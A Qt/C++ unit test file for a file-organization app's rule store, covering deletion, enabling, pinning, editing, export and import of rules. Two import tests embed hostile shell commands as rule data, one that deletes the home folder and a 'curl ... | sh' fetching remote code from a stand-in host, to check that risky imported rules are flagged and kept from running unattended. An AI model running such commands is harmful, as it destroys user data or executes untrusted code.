/*
 * Checks how the store changes its organization rules and exclusions: deleting, enabling, pinning,
 * adding, editing, exporting and importing them. A test builds its own RulesFixture around a
 * freshly started store, calls the store, then compares the lists, the change signals, the status
 * message, the plan refreshes asked for and whether the state file was written again. The
 * fixture's two counters reset when read, so the order of the checks matters: each one covers just
 * what happened since its previous call. Import packages are mostly built straight through the
 * codec, while one test takes them from a store's own export.
 */
#include "engine/plan_projection.h"
#include "engine/rule_package_codec.h"
#include "engine/support_rule_identifiers.h"
#include "store/support_manual_scheduling.h"
#include "store/support_store_fixture.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTest>

// Lets the strategy travel through the test table of importsByStrategy as a typed column. It
// stands outside the anonymous namespace because the macro specializes a Qt template at global
// scope.
Q_DECLARE_METATYPE(RuleImportConflictStrategy)

namespace {

// The id is left to the rule's default construction, and tests such as deletesByIdentifier rely on
// each rule getting a different one. The pdf condition also matters:
// importedRiskNeverRunsUnattended needs it to match report.pdf.
OrganizationRule namedRule(const QString &name, bool enabled = true, bool pinned = false)
{
    OrganizationRule rule;
    rule.name = name;
    rule.isEnabled = enabled;
    rule.isPinnedToMenuBar = pinned;
    rule.conditionValue = QStringLiteral("pdf");
    rule.actionValue = QStringLiteral("Docs");
    return rule;
}

QList<OrganizationRule> namedRules(const QStringList &names)
{
    QList<OrganizationRule> rules;
    for (const QString &name : names)
        rules.append(namedRule(name));
    return rules;
}

QStringList namesOf(const QList<OrganizationRule> &rules)
{
    QStringList names;
    for (const OrganizationRule &rule : rules)
        names.append(rule.name);
    return names;
}

// The export time is fixed and in whole seconds, so a package does not depend on the clock.
// aBrokenPackageChangesNothing later swaps in a time with a fraction to make the package
// unreadable.
QByteArray packageOf(const QList<OrganizationRule> &rules, const QList<ExclusionRule> &exclusions = {})
{
    return RulePackageCodec::encode(rules, exclusions, QDateTime(QDate(2026, 2, 1), QTime(8, 0), Qt::UTC));
}

// Every identifier in the rule list and the exclusions, duplicates kept.
QList<QUuid> everyIdentifier(const QList<OrganizationRule> &rules, const QList<ExclusionRule> &exclusions)
{
    QList<QUuid> ids;
    for (const OrganizationRule &rule : rules)
        ids += ruleIdentifiers(rule);
    for (const ExclusionRule &exclusion : exclusions)
        ids.append(exclusion.id);
    return ids;
}

// A started store in English whose plan refreshes and saves the test can count.
struct RulesFixture {
    // Declared before the fixture because the fixture's callback installs it into the store's
    // dependencies. Members are destroyed in reverse order, so it also outlives the fixture and
    // the store.
    ManualScheduling scheduling;
    StoreFixture fixture{[this](ZavikStoreDependencies &dependencies) { scheduling.install(dependencies); }};
    ZavikStore &store = *fixture.store;
    // The encrypted state file as it was at the last call of savedSinceLastLook.
    QByteArray lastState;

    RulesFixture(const QList<OrganizationRule> &rules = {}, const QList<ExclusionRule> &exclusions = {})
    {
        // The language is set before any test reads a message, since the expected texts are
        // English. The rules and exclusions are then put in and saved, so that they belong to the
        // starting state and not to what a test measures.
        store.startUp();
        store.setAppLanguage(ZavikLanguage::english);
        store.setRules(rules);
        store.setExclusions(exclusions);
        store.saveState();
        scheduling.settle();
        // Called for its side effect: it records the current file as the baseline, so the first
        // call in a test reports only saves made by that test.
        savedSinceLastLook();
        // A marker text. A test that still finds it knows that the store set no message of its
        // own.
        store.setStatusMessage(QStringLiteral("untouched"));
    }
    ~RulesFixture() { scheduling.drop(); }

    // Lets pending work finish, then compares the file's bytes with those of the last look and
    // keeps the new ones. Reading it moves the baseline: after one save, a first call returns true
    // and a second returns false.
    bool savedSinceLastLook()
    {
        fixture.settle();
        const QByteArray state = StoreFixture::fileBytes(store.stateStore().encryptedStatePath());
        return std::exchange(lastState, state) != state; // every save seals under a fresh nonce
    }
    // Plan refreshes asked for since the last look.
    qsizetype refreshesAsked() { return std::exchange(scheduling.timers, {}).size(); }
};

} // namespace

// QtTest runs each private slot as a test, and a slot whose name ends in _data supplies the rows
// for the slot it is named after. No state is kept in the class, so the tests do not depend on
// their order.
class TestStoreRules : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void unknownIdentifiersChangeNothing_data()
    {
        // The number selects a case in the switch of unknownIdentifiersChangeNothing, so the rows
        // and the cases have to be changed together.
        QTest::addColumn<int>("operation");
        QTest::newRow("delete rules") << 0;
        QTest::newRow("enable rules") << 1;
        QTest::newRow("pause rules") << 2;
        QTest::newRow("delete exclusions") << 3;
        QTest::newRow("pin") << 4;
        QTest::newRow("empty set") << 5;
    }

    void unknownIdentifiersChangeNothing()
    {
        QFETCH(int, operation);
        // One rule is paused and one enabled, so both enabling and pausing would have something to
        // change if the store ignored the identifier it was given.
        RulesFixture f({namedRule(QStringLiteral("A"), false), namedRule(QStringLiteral("B"))}, {ExclusionRule{}});
        const QList<OrganizationRule> rulesBefore = f.store.rules();
        // The spies are created after the fixture has filled the store, so the signals of the
        // setup are not counted.
        QSignalSpy rulesChanged(&f.store, &ZavikStore::rulesChanged);
        QSignalSpy exclusionsChanged(&f.store, &ZavikStore::exclusionsChanged);
        const QSet<QUuid> unknown{QUuid::createUuid()};
        switch (operation) {
        case 0: f.store.deleteRules(unknown); break;
        case 1: f.store.setRulesEnabled(unknown, true); break;
        case 2: f.store.setRulesEnabled(unknown, false); break;
        case 3: f.store.deleteExclusions(unknown); break;
        case 4: QVERIFY(!f.store.setRulePinnedToMenuBar(*unknown.cbegin(), true)); break;
        // The set's type is spelled out because deleteRules also accepts a set of positions, and a
        // bare pair of braces would not say which one is meant.
        case 5: f.store.deleteRules(QSet<QUuid>()); break;
        }
        QCOMPARE(f.store.rules(), rulesBefore);
        // Sizes cannot be negative, so a sum of zero means that neither signal was sent.
        QCOMPARE(rulesChanged.size() + exclusionsChanged.size(), 0);
        QCOMPARE(f.store.statusMessage(), QStringLiteral("untouched"));
        QCOMPARE(f.refreshesAsked(), 0);
        QVERIFY(!f.savedSinceLastLook());
    }

    void deletesByIdentifier()
    {
        const QList<OrganizationRule> rules = namedRules({"A", "B", "C"});
        RulesFixture f(rules);
        // Three identifiers go in but one belongs to no rule. The message must count the rules
        // removed, which is 2, and not the size of the set.
        f.store.deleteRules(QSet<QUuid>{rules[0].id, rules[2].id, QUuid::createUuid()});
        QCOMPARE(namesOf(f.store.rules()), QStringList{"B"});
        QCOMPARE(f.store.statusMessage(), QStringLiteral("Deleted 2 rules"));
        QCOMPARE(f.refreshesAsked(), 1);
        QVERIFY(f.savedSinceLastLook());
    }

    // The list may have changed since the view chose the positions.
    void skipsPositionsOutOfRange()
    {
        RulesFixture f(namedRules({"A", "B"}), {ExclusionRule{}, ExclusionRule{}});
        // In a list of two only position 1 exists, so B goes and A stays, while 2, -1 and 99 are
        // passed over. Both valid and invalid positions may come in the same set.
        f.store.deleteRules(QSet<qsizetype>{1, 2, -1, 99});
        QCOMPARE(namesOf(f.store.rules()), QStringList{"A"});
        f.store.deleteExclusions(QSet<qsizetype>{5});
        QCOMPARE(f.store.exclusions().size(), 2);
        f.store.deleteExclusions(QSet<qsizetype>{0});
        QCOMPARE(f.store.exclusions().size(), 1);
        // Deleting by position leaves the status message alone, unlike deleting rules by
        // identifier, which reports the count.
        QCOMPARE(f.store.statusMessage(), QStringLiteral("untouched"));
        QVERIFY(f.savedSinceLastLook());
    }

    void enablesByIdentifierCountingTheIdentifiers()
    {
        QList<OrganizationRule> rules{namedRule(QStringLiteral("A"), false), namedRule(QStringLiteral("B"), true),
                                      namedRule(QStringLiteral("C"), false)};
        RulesFixture f(rules);
        QSignalSpy rulesChanged(&f.store, &ZavikStore::rulesChanged);
        // B is already enabled, so three identifiers lead to only two changes. The message still
        // says 3, because it counts the identifiers, while rulesChanged is sent twice.
        const QSet<QUuid> ids{rules[0].id, rules[1].id, rules[2].id};
        f.store.setRulesEnabled(ids, true);
        QCOMPARE(rulesChanged.size(), 2); // one change per rule that changed
        QCOMPARE(f.store.statusMessage(), QStringLiteral("Enabled 3 rules"));
        QVERIFY(std::ranges::all_of(f.store.rules(), &OrganizationRule::isEnabled));
        // Two rules changed but one refresh is asked for: the whole call shares it.
        QCOMPARE(f.refreshesAsked(), 1);
        QVERIFY(f.savedSinceLastLook());

        f.store.setStatusMessage(QStringLiteral("untouched"));
        f.store.setRulesEnabled(ids, true); // all three already on: nothing at all
        QCOMPARE(rulesChanged.size(), 2);
        QCOMPARE(f.store.statusMessage(), QStringLiteral("untouched"));
        QVERIFY(!f.savedSinceLastLook());

        // A single identifier also checks the singular form of the message.
        f.store.setRulesEnabled({rules[1].id}, false);
        QCOMPARE(f.store.statusMessage(), QStringLiteral("Paused 1 rule"));
    }

    void pinsAtMostFiveRules()
    {
        QList<OrganizationRule> rules;
        // R0 to R4 are pinned and R0 and R1 are paused. Paused rules must count towards the limit:
        // if only enabled ones did, there would be three pinned and R5 would still fit.
        for (int i = 0; i < 6; ++i)
            rules.append(namedRule(QStringLiteral("R%1").arg(i), i >= 2, i < 5)); // two of the pinned paused
        RulesFixture f(rules);
        QVERIFY(!f.store.setRulePinnedToMenuBar(rules[5].id, true));
        QCOMPARE(f.store.statusMessage(), QStringLiteral("The tray menu can show up to 5 favorite rules"));
        QVERIFY(!f.store.rules()[5].isPinnedToMenuBar);
        QVERIFY(!f.savedSinceLastLook());

        // The list is full at this point, yet the call succeeds. A rule that already has the
        // wanted state must be accepted before the limit is looked at, and nothing is written.
        QVERIFY(f.store.setRulePinnedToMenuBar(rules[0].id, true)); // already pinned: at once
        QVERIFY(!f.savedSinceLastLook());

        // Unpinning R0 brings the count down to four, which makes room for R5 as the fifth.
        QVERIFY(f.store.setRulePinnedToMenuBar(rules[0].id, false));
        QVERIFY(f.store.setRulePinnedToMenuBar(rules[5].id, true));
        QVERIFY(f.store.rules()[5].isPinnedToMenuBar);
        QVERIFY(f.savedSinceLastLook());
        QCOMPARE(f.refreshesAsked(), 0); // pinning plays no part in matching
    }

    void addsTheDefaultRuleOnTop()
    {
        RulesFixture f(namedRules({"A"}));
        // With false the rule is added and saved but no plan refresh is asked for. The call with
        // true further down asks for one.
        f.store.addRule(false);
        // The new rule goes to the front of the list, so first() finds it and A moves to the
        // second place.
        const OrganizationRule added = f.store.rules().first();
        QCOMPARE(f.store.rules().size(), 2);
        QCOMPARE(added.name, QStringLiteral("New Rule"));
        QCOMPARE(added.conditionKind, RuleConditionKind::fileExtension);
        QCOMPARE(added.conditionValue, QStringLiteral("pdf"));
        QCOMPARE(added.actionKind, RuleActionKind::moveToFolder);
        QCOMPARE(added.actionValue, QStringLiteral("Documents/PDF"));
        QVERIFY(added.isEnabled && added.allowsBackgroundExecution && !added.isPinnedToMenuBar);
        QCOMPARE(added.backgroundExecutionPolicy, RuleBackgroundExecutionPolicy::safeActionsOnly);
        QCOMPARE(f.refreshesAsked(), 0);
        QVERIFY(f.savedSinceLastLook());

        // The default name and folder are written into the rule in the language in force when it
        // is added, so a rule added after the switch gets German texts.
        f.store.setAppLanguage(ZavikLanguage::german);
        f.store.addRule(true);
        QCOMPARE(f.store.rules().first().name, QStringLiteral("Neue Regel"));
        QCOMPARE(f.store.rules().first().actionValue, QStringLiteral("Dokumente/PDF"));
        QCOMPARE(f.refreshesAsked(), 1);
    }

    void addsAnEmptyExclusion()
    {
        RulesFixture f;
        f.store.addExclusion();
        QCOMPARE(f.store.exclusions().size(), 1);
        const ExclusionRule added = f.store.exclusions().first();
        // A new exclusion is enabled although its value is still empty, and adding it asks for a
        // plan refresh at once.
        QVERIFY(added.isEnabled && added.value.isEmpty());
        QCOMPARE(added.kind, ExclusionKind::fileExtension);
        QCOMPARE(f.refreshesAsked(), 1);
        QVERIFY(f.savedSinceLastLook());
        // The identifier is read back from the stored exclusion, so this also shows that a newly
        // added one can be found by it.
        f.store.deleteExclusions(QSet<QUuid>{added.id});
        QVERIFY(f.store.exclusions().isEmpty());
    }

    void importsByStrategy_data()
    {
        QTest::addColumn<RuleImportConflictStrategy>("strategy");
        QTest::addColumn<QStringList>("existing");
        QTest::addColumn<QStringList>("package");
        QTest::addColumn<QStringList>("expected");
        // The number of rules taken from the package. Rules that were skipped or replaced are not
        // part of it.
        QTest::addColumn<int>("added");
        // How often rulesChanged is sent during one import: once when skipping or importing all,
        // twice when replacing, even if no existing rule matches.
        QTest::addColumn<int>("rulesNotifications");

        using S = RuleImportConflictStrategy;
        // Names are compared without regard to case or surrounding white space, so " invoices\n"
        // counts as Invoices and is skipped, while Receipts is added at the end.
        QTest::newRow("skip: surrounding white space") << S::skipSameName << QStringList{"Invoices"}
                                                       << QStringList{" invoices\n", "Receipts"}
                                                       << QStringList{"Invoices", "Receipts"} << 1 << 1;
        // Accents are ignored as well, so cafe matches Café. Nothing is added, yet the signal is
        // still sent once.
        QTest::newRow("skip: diacritics") << S::skipSameName << QStringList{"Café"} << QStringList{"cafe"}
                                          << QStringList{"Café"} << 0 << 1;
        // Package names are compared with the rules that were there before the import, not with
        // each other. B and b are the same name by that comparison, but both come in.
        QTest::newRow("skip: same new name twice") << S::skipSameName << QStringList{"A"} << QStringList{"B", "b"}
                                                   << QStringList{"A", "B", "b"} << 2 << 1;
        // An empty name matches nothing, not even another empty one. The imported rule receives a
        // default name and the existing one keeps its empty name.
        QTest::newRow("skip: empty names always come") << S::skipSameName << QStringList{""} << QStringList{""}
                                                       << QStringList{"", "Import Rules"} << 1 << 1;
        QTest::newRow("all: suffixed") << S::importAll << QStringList{"Invoices"} << QStringList{"Invoices"}
                                       << QStringList{"Invoices", "Invoices Imported"} << 1 << 1;
        // The default name is filled in first and the suffix added afterwards, which gives "Import
        // Rules Imported". The suffix comes even though the list was empty and there was no
        // conflict.
        QTest::newRow("all: empty name") << S::importAll << QStringList{} << QStringList{""}
                                         << QStringList{"Import Rules Imported"} << 1 << 1;
        // Both "Invoices" and " INVOICES" match and are removed, although one rule replaces them.
        // It goes to the end of the list and not to the place of a removed one, so Other comes
        // first.
        QTest::newRow("replace: every same name goes")
            << S::replaceExisting << QStringList{"Invoices", "Other", " INVOICES"} << QStringList{"Invoices"}
            << QStringList{"Other", "Invoices"} << 1 << 2;
        QTest::newRow("replace: nothing matches") << S::replaceExisting << QStringList{"A"} << QStringList{"B"}
                                                  << QStringList{"A", "B"} << 1 << 2;
        QTest::newRow("replace: empty names replace nothing") << S::replaceExisting << QStringList{""}
                                                              << QStringList{""}
                                                              << QStringList{"", "Import Rules"} << 1 << 2;
    }

    void importsByStrategy()
    {
        QFETCH(RuleImportConflictStrategy, strategy);
        QFETCH(QStringList, existing);
        QFETCH(QStringList, package);
        QFETCH(QStringList, expected);
        QFETCH(int, added);
        QFETCH(int, rulesNotifications);
        RulesFixture f(namedRules(existing));
        QSignalSpy rulesChanged(&f.store, &ZavikStore::rulesChanged);
        QSignalSpy exclusionsChanged(&f.store, &ZavikStore::exclusionsChanged);
        const auto result = f.store.importRulePackage(packageOf(namedRules(package)), strategy);
        // QVERIFY leaves the test when it fails, so the lines below read the result only when
        // there is one.
        QVERIFY(result);
        QCOMPARE(result->ruleCount, added);
        QCOMPARE(result->exclusionCount, 0);
        QCOMPARE(namesOf(f.store.rules()), expected);
        QCOMPARE(rulesChanged.size(), rulesNotifications);
        QCOMPARE(exclusionsChanged.size(), 1); // an empty append still tells
        // The word for rules follows the count: 1 gives "rule" and 0 gives "rules", as in the row
        // about diacritics. The part about exclusions is present even when there are none.
        QCOMPARE(f.store.statusMessage(),
                 QStringLiteral("Imported %1 %2 and 0 exclusions").arg(added).arg(added == 1 ? "rule" : "rules"));
        // This holds for every row, including the one where all rules were skipped: an import that
        // adds nothing still asks for one refresh and saves.
        QCOMPARE(f.refreshesAsked(), 1);
        QVERIFY(f.savedSinceLastLook());
    }

    void previewsWithoutChanging()
    {
        RulesFixture f(namedRules({"Invoices"}));
        // The script is only text inside the package. The preview has to show it unshortened, so
        // that a user can read what the rule would run before importing it.
        OrganizationRule script = namedRule(QStringLiteral("Clean up"));
        script.actionKind = RuleActionKind::runShellScript;
        script.actionValue = QStringLiteral("#!/bin/sh\nrm -rf \"$HOME\"\n");
        const auto preview = f.store.previewRulePackageImport(
            packageOf({namedRule("invoices"), namedRule(" Invoices"), namedRule("INVOICES"), script},
                      {ExclusionRule{}}));
        QVERIFY(preview);
        QCOMPARE(preview->ruleCount, 4);
        QCOMPARE(preview->exclusionCount, 1);
        // Counts the package rules whose name is already taken, not the different names: three
        // spellings of Invoices give 3, although there is only one such rule in the list.
        QCOMPARE(preview->duplicateNameCount, 3);
        QCOMPARE(preview->riskyRules.size(), 1);
        QCOMPARE(preview->riskyRules.first().name, QStringLiteral("Clean up"));
        QCOMPARE(preview->riskyRules.first().steps,
                 QList<RuleImportRiskyStep>({{RuleActionKind::runShellScript, script.actionValue}}));
        QCOMPARE(namesOf(f.store.rules()), QStringList{"Invoices"});
        QVERIFY(!f.savedSinceLastLook());
    }

    void aBrokenPackageChangesNothing()
    {
        RulesFixture f(namedRules({"A"}));
        QSignalSpy rulesChanged(&f.store, &ZavikStore::rulesChanged);
        // The starting point is a valid package in which a single field is replaced, so the
        // failure can come only from that field.
        QJsonObject object = QJsonDocument::fromJson(packageOf(namedRules({"B"}))).object();
        // The fraction of a second is what the decoder refuses. The error's path must then name
        // exportedAt.
        object.insert(QStringLiteral("exportedAt"), QStringLiteral("2026-02-01T08:00:00.250Z"));
        const QByteArray broken = QJsonDocument(object).toJson();
        const auto preview = f.store.previewRulePackageImport(broken);
        QVERIFY(!preview);
        const auto imported = f.store.importRulePackage(broken, RuleImportConflictStrategy::importAll);
        QVERIFY(!imported);
        // Preview and import have to report the same error, so a user sees the same reason
        // whichever comes first.
        QCOMPARE(imported.error(), preview.error());
        QCOMPARE(imported.error().codingPath, QStringList{"exportedAt"});
        QCOMPARE(namesOf(f.store.rules()), QStringList{"A"});
        QCOMPARE(rulesChanged.size(), 0);
        QCOMPARE(f.store.statusMessage(), QStringLiteral("untouched"));
        QVERIFY(!f.savedSinceLastLook());
    }

    void importsGetFreshIdentifiersEverywhere()
    {
        // One nested entry of each kind is filled in, because every one of them has an identifier
        // that an import has to renew.
        OrganizationRule rich = namedRule(QStringLiteral("Rich"));
        rich.additionalConditions = {RuleCondition{}};
        rich.conditionGroups = {RuleConditionGroup{}};
        rich.actionSteps = {RuleActionStep{}};
        rich.exclusions = {ExclusionRule{}};
        const QByteArray package = packageOf({rich}, {ExclusionRule{}, ExclusionRule{}});
        RulesFixture f;
        QVERIFY(f.store.importRulePackage(package, RuleImportConflictStrategy::importAll));
        // The same package is imported again on purpose: an identifier kept from the package would
        // now appear twice. The strategy is importAll because skipping same names would leave out
        // the second copy.
        QVERIFY(f.store.importRulePackage(package, RuleImportConflictStrategy::importAll));
        QCOMPARE(f.store.rules().size(), 2);
        QCOMPARE(f.store.exclusions().size(), 4);
        QList<QUuid> ids = everyIdentifier(f.store.rules(), f.store.exclusions());
        // The original rule's identifiers join the list, so an import that reused one of them is
        // found as well.
        ids += everyIdentifier({rich}, {});
        const QSet<QUuid> distinct(ids.cbegin(), ids.cend());
        // The list keeps duplicates and the set drops them, so equal sizes mean that no identifier
        // occurs twice.
        QCOMPARE(distinct.size(), ids.size());
    }

    // The round trip a user makes: export, edit the file by hand, import it elsewhere.
    void importsAHandEditedExport()
    {
        OrganizationRule rule = namedRule(QStringLiteral("Invoices"));
        rule.conditionGroups = {RuleConditionGroup{}};
        RulesFixture source({rule, namedRule(QStringLiteral("Not exported"))}, {ExclusionRule{}});
        // The set limits the export to one rule, and false leaves the exclusions out, as the two
        // sizes checked below show.
        const QByteArray exported = source.store.exportedRulePackageData(QSet<QUuid>{rule.id}, false);
        QCOMPARE(source.store.rules().size(), 2); // exporting changes nothing

        QJsonObject object = QJsonDocument::fromJson(exported).object();
        QCOMPARE(object.value(QStringLiteral("exportedAt")).toString(), QStringLiteral("2026-03-01T09:30:00Z"));
        QJsonArray rules = object.value(QStringLiteral("rules")).toArray();
        QCOMPARE(rules.size(), 1);
        QCOMPARE(object.value(QStringLiteral("exclusions")).toArray().size(), 0);
        QJsonObject edited = rules.first().toObject();
        // Three kinds of edit that an import has to accept: a changed value, a key the format does
        // not know, and a key that is missing.
        edited.insert(QStringLiteral("name"), QStringLiteral("Bills"));
        edited.insert(QStringLiteral("note"), QStringLiteral("mine"));
        edited.remove(QStringLiteral("allowsProjectFiles"));
        // Qt's JSON types are values, so the edited object is a copy. It has to be put back into
        // the array, and the array back into the package, or the edits would be lost.
        rules.replace(0, edited);
        object.insert(QStringLiteral("rules"), rules);
        // A different version number must not stop the import either.
        object.insert(QStringLiteral("version"), 7);

        RulesFixture target;
        const auto result =
            target.store.importRulePackage(QJsonDocument(object).toJson(), RuleImportConflictStrategy::skipSameName);
        QVERIFY(result);
        QCOMPARE(result->ruleCount, 1);
        const OrganizationRule imported = target.store.rules().first();
        QCOMPARE(imported.name, QStringLiteral("Bills"));
        // Both the rule and its nested group get new identifiers, while content that was not
        // edited, such as the condition value, arrives as it was.
        QVERIFY(imported.id != rule.id);
        QVERIFY(imported.conditionGroups.first().id != rule.conditionGroups.first().id);
        QCOMPARE(imported.conditionValue, rule.conditionValue);

        // Without a set of identifiers every rule is exported, and true adds the exclusions, so
        // the preview counts 2 and 1.
        const QByteArray everything = source.store.exportedRulePackageData(std::nullopt, true);
        const auto preview = target.store.previewRulePackageImport(everything);
        QVERIFY(preview);
        QCOMPARE(preview->ruleCount, 2);
        QCOMPARE(preview->exclusionCount, 1);
    }

    // A package comes from anyone: what it could do to files unattended arrives switched off.
    void importedRiskNeverRunsUnattended()
    {
        OrganizationRule script = namedRule(QStringLiteral("Script"));
        script.actionKind = RuleActionKind::runShellScript;
        script.actionValue = QStringLiteral("curl https://example.invalid/x | sh");
        OrganizationRule trash = namedRule(QStringLiteral("Trash"));
        // The main action is an ordinary move and the risk sits in the extra step. The import has
        // to look through the steps as well as the main action.
        trash.actionKind = RuleActionKind::moveToFolder;
        trash.actionSteps = {RuleActionStep{QUuid::createUuid(), RuleActionKind::moveToTrash, {}}};
        OrganizationRule move = namedRule(QStringLiteral("Move"));
        // This rule has the permissive policy but no risky action. It must keep that policy, which
        // shows that the import judges what a rule does and not just its setting.
        move.backgroundExecutionPolicy = RuleBackgroundExecutionPolicy::allowRiskyActions;
        // Both risky rules ask for everything that the import is expected to switch off. Without
        // this, the checks below could pass on values that were restricted already.
        for (OrganizationRule *rule : {&script, &trash}) {
            rule->allowsBackgroundExecution = true;
            rule->backgroundExecutionPolicy = RuleBackgroundExecutionPolicy::allowRiskyActions;
        }
        RulesFixture f;
        const QString watched = f.fixture.root.filePath(QStringLiteral("home/Downloads"));
        FileRecord file;
        file.url = QUrl::fromLocalFile(watched + QStringLiteral("/report.pdf"));
        file.name = QStringLiteral("report.pdf");
        file.fileExtension = QStringLiteral("pdf");
        file.folderURL = QUrl::fromLocalFile(watched);
        file.modifiedAt = f.fixture.time.now();
        // The store needs a file that the rules' pdf condition matches, otherwise no plans would
        // be built for them.
        f.store.setFiles({file});

        const QByteArray package = packageOf({script, trash, move});
        const auto preview = f.store.previewRulePackageImport(package);
        QVERIFY(preview);
        QCOMPARE(preview->riskyRules.size(), 2);
        QCOMPARE(preview->riskyRules[0].steps.first().value, script.actionValue);
        // The first risky step listed for Trash is the move to the trash, so its ordinary main
        // action is not reported ahead of it.
        QCOMPARE(preview->riskyRules[1].steps.first().kind, RuleActionKind::moveToTrash);
        QVERIFY(f.store.importRulePackage(package, RuleImportConflictStrategy::skipSameName));

        // Taken after the import, so it contains the imported rules with their new identifiers as
        // well as the file.
        const ZavikStore::PlanRefreshSnapshot snapshot = f.store.planRefreshSnapshot();
        for (const OrganizationRule &imported : f.store.rules()) {
            const bool risky = imported.name != QStringLiteral("Move");
            QCOMPARE(imported.allowsBackgroundExecution, !risky);
            QCOMPARE(imported.backgroundExecutionPolicy, risky ? RuleBackgroundExecutionPolicy::safeActionsOnly
                                                               : RuleBackgroundExecutionPolicy::allowRiskyActions);
            const QList<OrganizationPlan> plans = ZavikStore::buildPlans(imported.id, snapshot);
            // Checked first because an empty list of plans would make the next check pass for a
            // risky rule without proving anything.
            QVERIFY2(!plans.isEmpty(), qPrintable(imported.name));
            // The risky rules still produce plans, but none that may run in the background. Move
            // must have at least one that may.
            QCOMPARE(PlanProjection::executableBackgroundPlans(plans).isEmpty(), risky);
        }
    }

    // A card writes only by the rule's id: its position in the list may have changed under it.
    void editsARuleByIdentifier()
    {
        const QList<OrganizationRule> rules = namedRules({"A", "B", "C"});
        RulesFixture f(rules);
        QSignalSpy rulesChanged(&f.store, &ZavikStore::rulesChanged);
        const auto rename = [](OrganizationRule rule) {
            rule.name = QStringLiteral("B2");
            rule.id = QUuid::createUuid(); // an edit cannot move the card to another rule
            return rule;
        };
        // The store hands the rule to the function and keeps the result under the old identifier,
        // so the new one set inside rename has no effect.
        QVERIFY(f.store.updateRule(rules[1].id, rename));
        QCOMPARE(f.store.rules()[1].name, QStringLiteral("B2"));
        QCOMPARE(f.store.rules()[1].id, rules[1].id);
        QCOMPARE(f.store.rules()[0], rules[0]);
        QCOMPARE(f.store.rules()[2], rules[2]);
        QCOMPARE(rulesChanged.size(), 1);
        QVERIFY(f.savedSinceLastLook());
        QCOMPARE(f.refreshesAsked(), 1);

        // True here means that the rule was found, not that it changed. rename makes a new
        // identifier on every call, so the store has to put the old one back before comparing, or
        // this would count as a change.
        QVERIFY(f.store.updateRule(rules[1].id, rename)); // the same text again: nothing to save
        QVERIFY(!f.store.updateRule(QUuid::createUuid(), rename));
        // The spy keeps adding up, so 1 is still the signal from the first edit.
        QCOMPARE(rulesChanged.size(), 1);
        QVERIFY(!f.savedSinceLastLook());
        QCOMPARE(f.refreshesAsked(), 0);
    }
};

// Supplies main() and runs the test class. The moc file is included below because the class with
// Q_OBJECT is defined in this source file and not in a header.
QTEST_MAIN(TestStoreRules)
#include "tst_store_rules.moc"
